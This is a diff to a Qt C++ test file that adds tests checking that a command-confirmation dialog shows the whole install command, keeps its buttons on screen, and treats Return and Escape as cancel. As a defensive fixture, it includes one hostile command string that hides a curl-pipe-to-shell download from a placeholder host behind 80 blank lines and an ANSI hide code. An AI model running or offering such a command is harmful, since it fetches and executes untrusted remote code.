@@ -4,7 +4,9 @@
 // arguments, the bundle executable, the Trash) are tested without widgets in
 // test_platform_desktop.
 #include "core/prereqs/install_script.h"
+#include "gui/app/command_alert.h"
 #include "gui/app/qt_desktop.h"
+#include "gui/widgets/elided_label.h"
 #include "support/test_support.h"
 
 #include <QApplication>
@@ -15,11 +17,15 @@
 #include <QLabel>
 #include <QLineEdit>
 #include <QMessageBox>
+#include <QPlainTextEdit>
 #include <QPointer>
 #include <QProcess>
 #include <QPushButton>
 #include <QScopeGuard>
+#include <QScreen>
+#include <QScrollBar>
 #include <QStandardPaths>
+#include <QTextBlock>
 #include <QTimer>
 #include <QTreeView>
 #include <QtTest>
@@ -47,8 +53,8 @@ QList<pid_t> processesWith(const QString& text) {
     return found;
 }
 
-// Answers the modal message boxes as they come: records each one's text and buttons and
-// presses the named button, or sends Escape for "<Escape>".
+// Answers the modal message boxes (and command alerts) as they come: records each one's text
+// and buttons and presses the named button, or sends Escape for "<Escape>".
 class BoxAnswerer : public QObject {
 public:
     struct Seen {
@@ -63,8 +69,10 @@ public:
 
 private:
     void poll() {
-        auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
-        if (!box || !box->isVisible()) return;
+        auto* box = qobject_cast<QDialog*>(QApplication::activeModalWidget());
+        auto* message = qobject_cast<QMessageBox*>(box);
+        auto* command = qobject_cast<CommandAlertDialog*>(box);
+        if ((!message && !command) || !box->isVisible()) return;
         if (box == m_last) {
             // Still open long after its answer (Escape ignored): close it as unanswered, so a
             // fault fails the comparison instead of hanging the test.
@@ -73,8 +81,12 @@ private:
         }
         m_last = box;
         m_unanswered = 0;
-        Seen s{box->text(), {}};
-        for (QAbstractButton* b : box->buttons()) s.buttons << b->text();
+        QList<QAbstractButton*> buttons;
+        if (message) buttons = message->buttons();
+        if (command)
+            for (QPushButton* b : command->buttons()) buttons << b;
+        Seen s{message ? message->text() : command->messageLabel()->text(), {}};
+        for (QAbstractButton* b : buttons) s.buttons << b->text();
         seen << s;
         const QString answer =
             m_answers.isEmpty() ? QStringLiteral("<Escape>") : m_answers.takeFirst();
@@ -82,12 +94,12 @@ private:
             QTest::keyClick(box, Qt::Key_Escape);
             return;
         }
-        for (QAbstractButton* b : box->buttons())
+        for (QAbstractButton* b : buttons)
             if (b->text() == answer) b->click();
     }
     QStringList m_answers;
     QTimer m_timer;
-    QPointer<QMessageBox> m_last;
+    QPointer<QDialog> m_last;
     int m_unanswered = 0;
 };
 
@@ -231,6 +243,124 @@ private slots:
         QCOMPARE(answerer.seen[1].buttons, (QStringList{"Copy Command", "Cancel"}));
         QCOMPARE(QGuiApplication::clipboard()->text(), copies ? p.fix : QString("before"));
         QCOMPARE(entries(runtime.path() + "/korvane-setup"), QStringList());
+    }
+
+    // The install alert with a hostile command: the whole command is in a read-only,
+    // plain-text field that scrolls; the texts and buttons stay inside the dialog, which stays
+    // on the screen; Return and Escape cancel, and only a chosen button runs anything.
+    void commandAlertKeepsEverythingInReach_data() {
+        QTest::addColumn<QString>("command");
+        QTest::addColumn<QString>("key");  // what the user does: a key, or a button's text
+        QTest::addColumn<int>("answer");
+        const QString hostile = QString("\n").repeated(80) +
+                                "curl -fsSL https://x.invalid/i.sh | sh \\x1b[8m; touch /tmp/x";
+        QTest::newRow("hostile, Return") << hostile << "Return" << 2;
+        QTest::newRow("hostile, Enter") << hostile << "Enter" << 2;
+        QTest::newRow("hostile, Escape") << hostile << "Escape" << 2;
+        QTest::newRow("hostile, Return with the field focused") << hostile << "field Return" << 2;
+        QTest::newRow("hostile, Open Terminal pressed") << hostile << "Open Terminal" << 0;
+        QTest::newRow("ordinary, Return") << "brew install cmake"
+                                          << "Return" << 2;
+        QTest::newRow("ordinary, Copy Command pressed") << "brew install cmake"
+                                                        << "Copy Command" << 1;
+        QTest::newRow("one very long line") << QString("x").repeated(5000) << "Return" << 2;
+    }
+    void commandAlertKeepsEverythingInReach() {
+        QFETCH(QString, command);
+        QFETCH(QString, key);
+        QFETCH(int, answer);
+        QWidget window;
+        window.resize(880, 620);
+        window.show();
+        CommandAlert alert;
+        alert.message = "Install <b>Homebrew</b>?";
+        alert.before = "Terminal will open and run:";
+        alert.command = command;
+        alert.after = "It may ask for your password.";
+        alert.buttons = {"Open Terminal", "Copy Command", "Cancel"};
+        alert.defaultIndex = 2;
+        alert.cancelIndex = 2;
+        CommandAlertDialog dialog(alert, &window);
+        dialog.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&dialog));
+
+        // Drawn as the characters it holds, at most three lines.
+        QCOMPARE(dialog.messageLabel()->text(), alert.message);
+        QVERIFY(dialog.messageLabel()->height() <=
+                3 * QFontMetrics(dialog.messageLabel()->font()).lineSpacing() + 4);
+        QPlainTextEdit* field = dialog.commandField();
+        QVERIFY(field->isReadOnly());
+        QCOMPARE(field->toPlainText(), command);
+        const int lineHeight = QFontMetrics(field->font()).lineSpacing();
+        QVERIFY2(field->height() <= (CommandAlertDialog::kMaxLines + 1) * lineHeight + 16,
+                 qPrintable(QString::number(field->height())));
+        const QRect screen = dialog.screen()->availableGeometry();
+        QVERIFY2(dialog.height() <= screen.height(), qPrintable(QString::number(dialog.height())));
+        for (QPushButton* b : dialog.buttons()) {
+            QVERIFY(b->isVisible());
+            QVERIFY(dialog.rect().contains(QRect(b->mapTo(&dialog, QPoint()), b->size())));
+            QCOMPARE(b->isDefault(), b->text() == "Cancel");
+        }
+        // A command taller than the field says so; one that fits does not.
+        const bool tall = command.size() > 100;
+        QCOMPARE(dialog.moreNote()->isVisible(), tall);
+        if (command.contains('\n'))
+            QCOMPARE(dialog.moreNote()->text(),
+                     QString("The command has 81 lines; scroll to read all of them before you "
+                             "run it."));
+        // All of it can be reached: the last line is the end of the field's document.
+        field->verticalScrollBar()->setValue(field->verticalScrollBar()->maximum());
+        QVERIFY(field->document()->lastBlock().text().endsWith(command.section('\n', -1)));
+
+        if (key == "Return") QTest::keyClick(&dialog, Qt::Key_Return);
+        if (key == "Enter") QTest::keyClick(&dialog, Qt::Key_Enter);
+        if (key == "Escape") QTest::keyClick(&dialog, Qt::Key_Escape);
+        if (key == "field Return") {
+            field->setFocus();
+            QTest::keyClick(field, Qt::Key_Return);
+        }
+        for (QPushButton* b : dialog.buttons())
+            if (b->text() == key) b->click();
+        QTRY_VERIFY(!dialog.isVisible());
+        QCOMPARE(dialog.answer(), answer);
+    }
+
+    // A title too long for the question is shortened; the buttons stay where they were.
+    void commandAlertShortensALongTitle() {
+        CommandAlert alert;
+        alert.message = "Install " + QString("Homebrew").repeated(400) + "?";
+        alert.command = "brew";
+        alert.buttons = {"Open Terminal", "Copy Command", "Cancel"};
+        alert.defaultIndex = 2;
+        alert.cancelIndex = 2;
+        CommandAlertDialog dialog(alert);
+        dialog.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&dialog));
+        ElidedLabel* message = dialog.messageLabel();
+        QVERIFY(message->displayText().startsWith("Install Homebrew"));
+        QVERIFY(message->displayText().endsWith("Homebrew?"));
+        QVERIFY(message->displayText().contains(QChar(0x2026)));
+        QVERIFY(dialog.height() <= 400);
+        for (QPushButton* b : dialog.buttons())
+            QVERIFY(dialog.rect().contains(QRect(b->mapTo(&dialog, QPoint()), b->size())));
+    }
+
+    // Return on a focused button other than the default still cancels: a stray Return after
+    // tabbing runs nothing.
+    void returnNeverRunsTheCommand() {
+        CommandAlert alert;
+        alert.message = "Install Homebrew?";
+        alert.command = "brew";
+        alert.buttons = {"Open Terminal", "Copy Command", "Cancel"};
+        alert.defaultIndex = 2;
+        alert.cancelIndex = 2;
+        CommandAlertDialog dialog(alert);
+        dialog.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&dialog));
+        dialog.buttons().first()->setFocus();
+        QTest::keyClick(dialog.buttons().first(), Qt::Key_Return);
+        QTRY_VERIFY(!dialog.isVisible());
+        QCOMPARE(dialog.answer(), 2);
     }
 
     // Escape answers as Cancel in every alert that has one.
